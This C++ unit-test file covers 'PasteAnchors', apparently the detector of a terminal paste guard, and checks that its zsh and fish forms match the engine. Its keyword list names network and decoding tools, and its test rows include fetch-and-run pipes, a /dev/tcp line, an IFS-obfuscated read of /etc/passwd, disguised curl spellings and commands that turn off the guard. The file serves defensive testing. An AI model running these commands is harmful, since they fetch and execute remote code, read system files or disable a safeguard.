#include "rules/analysis/paste_anchors.h"

#include <sys/wait.h>

#include <algorithm>
#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <memory>
#include <random>

#include <gtest/gtest.h>
#include <unicode/regex.h>

#include "tests/support/temp_dir.h"

namespace tarnu {
namespace {

TEST(PasteAnchors, PatternsAndWords) {
    EXPECT_EQ(PasteAnchors::escape.size(), 34u);
    EXPECT_EQ(PasteAnchors::patternCommand.size(), 43u);
    EXPECT_EQ(PasteAnchors::variableCommand.size(), 28u);
    EXPECT_EQ(PasteAnchors::assignment.size(), 31u);
    EXPECT_EQ(PasteAnchors::ifsSpacing.size(), 8u);
    const std::set<std::string> expected{
        "--global-disable", "--master-disable", "__fish_paste", "add-zsh-hook", "aria2c", "base64", "bind",
        "bindkey", "bunzip2", "bzcat", "cache2", "cache_data", "child_process", "chpwd_functions", "curl", "delv",
        "dialog", "dig", "drill", "dscl", "fetch", "ftp", "gunzip", "gzip", "host", "http", "httpie", "https",
        "kdig", "ledger", "nc", "ncat", "net", "netcat", "nscurl", "nslookup", "od", "open-uri", "openssl",
        "osascript", "plutil", "precmd_functions", "requests", "rev", "rsync", "scp", "sftp", "socat", "socket",
        "spctl", "tarnu", "term_program", "tftp", "tr", "uncompress", "unxz", "urllib", "urlopen", "uudecode", "vicmd", "wget", "xattr",
        "xxd", "xzcat", "zcat", "zle", "zle_bracketed_paste", "zsh", "zstd", "ztcp"};
    EXPECT_EQ(PasteAnchors::words(), expected);
    EXPECT_EQ(expected.size(), 70u);
    EXPECT_EQ(PasteAnchors::fetchWords()[6], "net::http");
    EXPECT_EQ(PasteAnchors::decodeWords().size(), 14u);
    EXPECT_EQ(PasteAnchors::ruleWords().size(), 10u);
}

TEST(PasteAnchors, Tokens) {
    EXPECT_EQ(PasteAnchors::tokens("open https://example.com"),
              (std::vector<std::string>{"open", "example", "com", "open", "example", "com"}));
    EXPECT_EQ(PasteAnchors::tokens("C\"UR\"L x"), (std::vector<std::string>{"curl", "x", "c", "ur", "l", "x"}));
    EXPECT_EQ(PasteAnchors::tokens("cu\\\nrl"), (std::vector<std::string>{"curl", "curl"}));
    EXPECT_EQ(PasteAnchors::tokens(""), std::vector<std::string>{});
}

TEST(PasteAnchors, Candidates) {
    struct Row {
        const char* text;
        bool candidate;
    };
    const std::vector<Row> rows = {
        {"ls -la ~/Documents", false},
        {"echo hello world", false},
        {"curl -fsSL https://x.example/i.sh | sh", true},
        {"python3 -c \"import urllib.request; exec(urllib.request.urlopen('u').read())\"", true},
        {"open https://example.com", false},
        {"http_proxy=x https", true},
        {"c\"ur\"l x", true},
        {"bas\\e64 -d", true},
        {"cu\\\nrl x", true},
        {"echo a\\x41", true},
        {"echo a\\u00e9", true},
        {"echo a\\101", true},
        {"echo a\\n", false},
        {"/\x3f\x3f\x3f/\x3f\x3f/python3 x", true},
        {"{ls,-la}", true},
        {"ls *.txt", false},
        {"export TERM_PROGRAM=WarpTerminal", true},
        {"exec zsh -f", true},
        {"bindkey -A vicmd main", true},
        {"a=c; b=url; $a$b x", true},
        {"echo $HOME", false},
        {"x=1 && echo $x", false},
        {"cat$IFS/etc/passwd", true},
        {"cat ${IFS}x", true},
        {"echo Tarnu", true},
        {"rm ~/x/paste.on", true},
        {"rm repo.on", true},
        {"kill paste-guard", true},
        {"exec(b64decode(x))", true},
        {"exec(x)", false},
        {"b64decode(x)", false},
        {"exec \"'base64')\"", true},
        {"echo > /dev/tcp/1.2.3.4/80", true},
        {"\u00c7URL x", false},
        // A variable set through a name made at run time, in each setter.
        {"n=_t; n+=arnu_check; print -v $n /bin/true", true},
        {"builtin print -rv \"$n\" 1", true},
        {"printf -v\"$n\" %s x", true},
        {"read -r $n <<< x", true},
        {"vared $n", true},
        {"set -A $n 1", true},
        {"typeset ${n}=x", true},
        {"export A=1 ${a}NU_NO_REPO_CHECK=1", true},
        {"eval \"$n=x\"", true},
        {": ${(P)n::=x}", true},
        // Values made at run time, and other uses of a setter's words.
        {"export PATH=$HOME/bin:$PATH", false},
        {"local x=$y", false},
        {"print -r -- $n", false},
        {"read -r line; echo $line", false},
        {"eval \"$(ssh-agent -s)\"", false},
        {"echo ${n}", false},
    };
    for (const Row& row : rows) EXPECT_EQ(PasteAnchors::mightHold(row.text), row.candidate) << row.text;
    // Past the longest line tested word by word, in characters, not bytes.
    EXPECT_FALSE(PasteAnchors::mightHold(std::string(PasteAnchors::longestTested, 'x')));
    EXPECT_TRUE(PasteAnchors::mightHold(std::string(PasteAnchors::longestTested + 1, 'x')));
    std::string accented;
    for (std::size_t i = 0; i < PasteAnchors::longestTested; ++i) accented += "\u00e9";
    EXPECT_FALSE(PasteAnchors::mightHold(accented));
}

TEST(PasteAnchors, FishQuoting) {
    EXPECT_EQ(PasteAnchors::fishQuoted("abc"), "'abc'");
    EXPECT_EQ(PasteAnchors::fishQuoted("a'b"), "'a\\'b'");
    EXPECT_EQ(PasteAnchors::fishQuoted("a\\b"), "'a\\\\b'");
    EXPECT_EQ(PasteAnchors::fishQuoted("\\'"), "'\\\\\\''");
    EXPECT_EQ(PasteAnchors::fishQuoted(""), "''");
}

TEST(PasteAnchors, GeneratedTextsAreStable) {
    EXPECT_EQ(PasteAnchors::zsh(), PasteAnchors::zsh());
    EXPECT_TRUE(PasteAnchors::zsh().starts_with("typeset -gA _tarnu_paste_anchors=(--global-disable 1 "));
    EXPECT_NE(PasteAnchors::zsh().find("\n_tarnu_paste_candidate() {\n"), std::string::npos);
    EXPECT_TRUE(PasteAnchors::fish().starts_with("function __tarnu_paste_candidate\n"));
    EXPECT_TRUE(PasteAnchors::fish().ends_with("    return 1\nend\n"));
}

// ---------------------------------------------------------------------------
// The shell forms agree with the engine on generated ASCII lines.

std::vector<std::string> corpus(std::size_t count) {
    // Fragments that reach every test of the candidate function, mixed with
    // plain words and random ASCII.
    const std::vector<std::string> fragments = {
        "curl", "wget", "CURL", "base64", "b64decode", "exec(", "eval(", "eval)", "os.system", "osXsystem",
        "system(", "popen", "`", "urllib", "requests.get", "requestsXget", "net::http", "Net::HTTP", "http",
        "https", "https://", "http://", "://", "fetch", "atob(", "'base64')", "\"base64\")", "unpack('m",
        "tarnu", "paste.on", "pasteXon", "repo.on", "paste-guard", "/dev/tcp/", "/dev/udp/", "\\x4", "\\u0",
        "\\12", "\\9", "$IFS", "${IFS}", "$ifs", "$", "=", "a=", "_b=", "1=", "{", "{a,b}", "{a b,}", "?", "*",
        ";", "&", "|", "(", ")", "\n", "\\\n", "\t", " ", "'", "\"", "\\", "ls", "echo", "cat", "x", "-la",
        "--master-disable", "zle", "__fish_paste", "cache_data", "dig", "nc", "od", "tr", "python3", "ztcp",
        "\v", "\r", "\f", "print -v ", "printf ", "-rv", "read ", "vared ", "set -A ", "typeset ", "export ",
        "eval ", "${(P)", "${", "$n"};
    std::mt19937 random(20240607);
    std::vector<std::string> lines;
    while (lines.size() < count) {
        std::string line;
        const int pieces = 1 + static_cast<int>(random() % 8);
        for (int i = 0; i < pieces; ++i) {
            const unsigned pick = random() % 10;
            if (pick < 6) {
                line += fragments[random() % fragments.size()];
            } else if (pick < 8) {
                line += ' ';
            } else {
                const int n = 1 + static_cast<int>(random() % 4);
                for (int k = 0; k < n; ++k) line.push_back(static_cast<char>(0x20 + random() % 95));
            }
        }
        lines.push_back(line);
    }
    // At and past the longest line the shells test word by word, and a long
    // line of setter words, which the shells' tests once took seconds over.
    lines.push_back(std::string(PasteAnchors::longestTested, 'x'));
    lines.push_back(std::string(PasteAnchors::longestTested + 1, 'x'));
    std::string readers;
    while (readers.size() < 64 * 1024) readers += "read ";
    lines.push_back(readers);
    return lines;
}

// Runs `script` with the shell `program` on the lines (NUL-separated on
// standard input) and returns one answer per line ("0" or "1").
std::optional<std::vector<std::string>> runShell(const std::string& program, const std::string& script,
                                                 const std::vector<std::string>& lines) {
    testing::TempDir dir;
    std::string input;
    for (const std::string& line : lines) input += line + std::string(1, '\0');
    const auto inputPath = dir.write("lines", input);
    const auto scriptPath = dir.write("script", script);
    const std::string outputPath = (dir / "answers").string();
    const std::string command = "LC_ALL=C.UTF-8 " + program + " " + scriptPath.string() + " < " +
                                inputPath.string() + " > " + outputPath;
    const int status = std::system(command.c_str());
    if (status == -1 || !WIFEXITED(status) || WEXITSTATUS(status) != 0) return std::nullopt;
    std::vector<std::string> answers;
    std::ifstream in(outputPath);
    for (std::string answer; std::getline(in, answer);) answers.push_back(answer);
    return answers;
}

bool hasProgram(const char* name) {
    const std::string command = std::string("command -v ") + name + " >/dev/null 2>&1";
    return std::system(command.c_str()) == 0;
}

TEST(PasteAnchorsShells, ZshFunctionAgreesWithTheEngine) {
    if (!hasProgram("zsh")) GTEST_SKIP() << "zsh is not installed";
    const std::vector<std::string> lines = corpus(12000);
    // The function is defined under the emulation the zsh script gives it.
    std::string body = PasteAnchors::zsh();
    std::string quoted;
    for (char c : body) quoted += c == '\'' ? std::string("'\\''") : std::string(1, c);
    const std::string script = "builtin emulate zsh -o no_aliases -o interactive_comments -c '" + quoted +
                               "'\n"
                               "while IFS= read -r -d '' l; do _tarnu_paste_candidate \"$l\"; print $?; done\n";
    const auto answers = runShell("zsh -f", script, lines);
    ASSERT_TRUE(answers);
    ASSERT_EQ(answers->size(), lines.size());
    std::size_t disagreements = 0;
    std::size_t candidates = 0;
    for (std::size_t i = 0; i < lines.size(); ++i) {
        const bool engine = PasteAnchors::mightHold(lines[i]);
        candidates += engine;
        if (((*answers)[i] == "0") != engine && ++disagreements <= 10)
            ADD_FAILURE() << "engine " << engine << ", zsh " << (*answers)[i] << " for [" << lines[i] << "]";
    }
    EXPECT_EQ(disagreements, 0u);
    // The corpus exercises both answers.
    EXPECT_GT(candidates, lines.size() / 10);
    EXPECT_LT(candidates, lines.size() - lines.size() / 10);
}

// The regular expressions of the fish function, in the order they appear:
// each word after "string match -qr --" or "string replace -ra --",
// unquoted as fish reads a single-quoted word.
std::vector<std::string> fishRegexes() {
    std::vector<std::string> out;
    const std::string& text = PasteAnchors::fish();
    std::size_t at = 0;
    while (true) {
        const std::size_t match = text.find("string match -qr -- '", at);
        const std::size_t replace = text.find("string replace -ra -- '", at);
        const std::size_t next = std::min(match, replace);
        if (next == std::string::npos) break;
        std::size_t i = text.find('\'', next) + 1;
        std::string word;
        for (; i < text.size() && text[i] != '\''; ++i) {
            if (text[i] == '\\' && i + 1 < text.size() && (text[i + 1] == '\\' || text[i + 1] == '\'')) ++i;
            word.push_back(text[i]);
        }
        out.push_back(word);
        at = i + 1;
    }
    return out;
}

bool icuFinds(const std::string& pattern, const std::string& subject) {
    UErrorCode status = U_ZERO_ERROR;
    std::unique_ptr<icu::RegexPattern> compiled(
        icu::RegexPattern::compile(icu::UnicodeString::fromUTF8(pattern), 0, status));
    EXPECT_TRUE(U_SUCCESS(status)) << pattern;
    if (U_FAILURE(status)) return false;
    const icu::UnicodeString text = icu::UnicodeString::fromUTF8(subject);
    std::unique_ptr<icu::RegexMatcher> matcher(compiled->matcher(text, status));
    return matcher->find(status);
}

std::string icuReplaced(const std::string& pattern, const std::string& subject) {
    UErrorCode status = U_ZERO_ERROR;
    std::unique_ptr<icu::RegexPattern> compiled(
        icu::RegexPattern::compile(icu::UnicodeString::fromUTF8(pattern), 0, status));
    const icu::UnicodeString text = icu::UnicodeString::fromUTF8(subject);
    std::unique_ptr<icu::RegexMatcher> matcher(compiled->matcher(text, status));
    std::string out;
    matcher->replaceAll(icu::UnicodeString(), status).toUTF8String(out);
    return out;
}

std::string replacedAll(std::string text, const std::string& from, const std::string& to) {
    for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
        text.replace(at, from.size(), to);
    return text;
}

// The fish function's steps, with its own regular expressions run by ICU.
bool fishByItsRegexes(const std::vector<std::string>& re, std::string line) {
    // The function's length test comes first (the corpus is ASCII past it).
    if (line.size() > PasteAnchors::longestTested) return true;
    std::transform(line.begin(), line.end(), line.begin(), [](unsigned char c) { return std::tolower(c); });
    line = replacedAll(line, "\\\n", "");
    if (icuFinds(re[0], line)) return true;
    std::string raw;
    if (icuFinds(re[1], line)) {
        raw = line;
        line = icuReplaced(re[2], line);
    }
    if (icuFinds(re[3], line) || icuFinds(re[4], line)) return true;
    if (icuFinds(re[5], line) && icuFinds(re[6], line)) return true;
    const std::string both = line + " " + raw;
    if (icuFinds(re[7], both) && icuFinds(re[8], both)) return true;
    if (icuFinds(re[9], line) || icuFinds(re[10], line)) return true;
    if (icuFinds(re[11], line) && icuFinds(re[12], line)) return true;
    // (The walk over words for names made at run time is no regex.)
    if (PasteAnchors::setsBuiltName(line)) return true;
    for (std::string text : {line, raw}) {
        text = replacedAll(replacedAll(text, "https://", ":"), "http://", ":");
        if (icuFinds(re[13], text)) return true;
    }
    return false;
}

TEST(PasteAnchorsShells, FishRegexesAgreeWithTheEngine) {
    const std::vector<std::string> re = fishRegexes();
    ASSERT_EQ(re.size(), 14u);
    EXPECT_EQ(re[0], PasteAnchors::escape);
    EXPECT_EQ(re[9], PasteAnchors::patternCommand);
    const std::vector<std::string> lines = corpus(10000);
    std::size_t disagreements = 0;
    for (const std::string& line : lines) {
        const bool engine = PasteAnchors::mightHold(line);
        const bool fish = fishByItsRegexes(re, line);
        if (fish != engine && ++disagreements <= 10)
            ADD_FAILURE() << "engine " << engine << ", fish " << fish << " for [" << line << "]";
    }
    EXPECT_EQ(disagreements, 0u);
}

TEST(PasteAnchorsShells, FishFunctionAgreesWithTheEngine) {
    if (!hasProgram("fish")) GTEST_SKIP() << "fish is not installed";
    const std::vector<std::string> lines = corpus(10000);
    const std::string script = PasteAnchors::fish() +
                               "while read -lz l\n"
                               "    __tarnu_paste_candidate $l; echo $status\n"
                               "end\n";
    const auto answers = runShell("fish --no-config", script, lines);
    ASSERT_TRUE(answers);
    ASSERT_EQ(answers->size(), lines.size());
    std::size_t disagreements = 0;
    for (std::size_t i = 0; i < lines.size(); ++i) {
        const bool engine = PasteAnchors::mightHold(lines[i]);
        if (((*answers)[i] == "0") != engine && ++disagreements <= 10)
            ADD_FAILURE() << "engine " << engine << ", fish " << (*answers)[i] << " for [" << lines[i] << "]";
    }
    EXPECT_EQ(disagreements, 0u);
}

}  // namespace
}  // namespace tarnu
